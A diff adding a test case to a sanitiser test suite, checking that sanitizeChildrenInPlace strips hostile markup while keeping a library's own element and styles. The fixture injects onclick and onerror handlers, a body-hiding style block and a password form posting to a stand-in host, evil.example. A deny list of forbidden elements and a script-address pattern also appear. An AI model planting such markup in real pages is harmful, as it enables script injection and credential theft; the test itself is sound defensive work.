@@ -1,7 +1,7 @@
 // @vitest-environment jsdom
 import DOMPurify from 'dompurify';
 import { describe, expect, it } from 'vitest';
-import { embedFrameHosts, FRAME_SANDBOX, guardSharedSanitizer, isEmbedFrameAddress, safeStyle, sanitizeHtml } from './sanitizeHtml';
+import { embedFrameHosts, FRAME_SANDBOX, guardSharedSanitizer, isEmbedFrameAddress, safeStyle, sanitizeChildrenInPlace, sanitizeHtml } from './sanitizeHtml';
 
 const FORBIDDEN_ELEMENTS = new Set(['script', 'style', 'object', 'embed', 'base', 'meta', 'link', 'foreignobject', 'frame', 'frameset']);
 const SCRIPT_ADDRESS = /^(?:javascript|vbscript|data:text\/html)/;
@@ -198,3 +198,18 @@ describe('the shared sanitiser that libraries use themselves', () => {
     expect(content.querySelector('p')!.getAttribute('style')).toBe('color: red;');
   });
 });
+
+describe('markup a library has written, held to the policy in place', () => {
+  it('cleans the children where they are, removes those the policy forbids, and leaves the library\u2019s own element alone', () => {
+    const parent = document.createElement('div');
+    parent.setAttribute('style', 'position: absolute; left: 10px;');
+    parent.innerHTML = `<p id="note" onclick="alert(1)" style="position: fixed; color: red">text</p><style>body { display: none }</style>${'<form action="https://evil.example/"><input name="password"></form>'}<img src="x" onerror="alert(1)">`;
+    const paragraph = parent.querySelector('p');
+    sanitizeChildrenInPlace(parent);
+    expect(parent.innerHTML).toBe('<p style="color: red;" id="user-content-note">text</p><img src="x">');
+    expect(parent.firstElementChild).toBe(paragraph);
+    expect(parent.getAttribute('style')).toBe('position: absolute; left: 10px;');
+    expect(dangersIn(parent.innerHTML)).toEqual([]);
+  });
+});
+
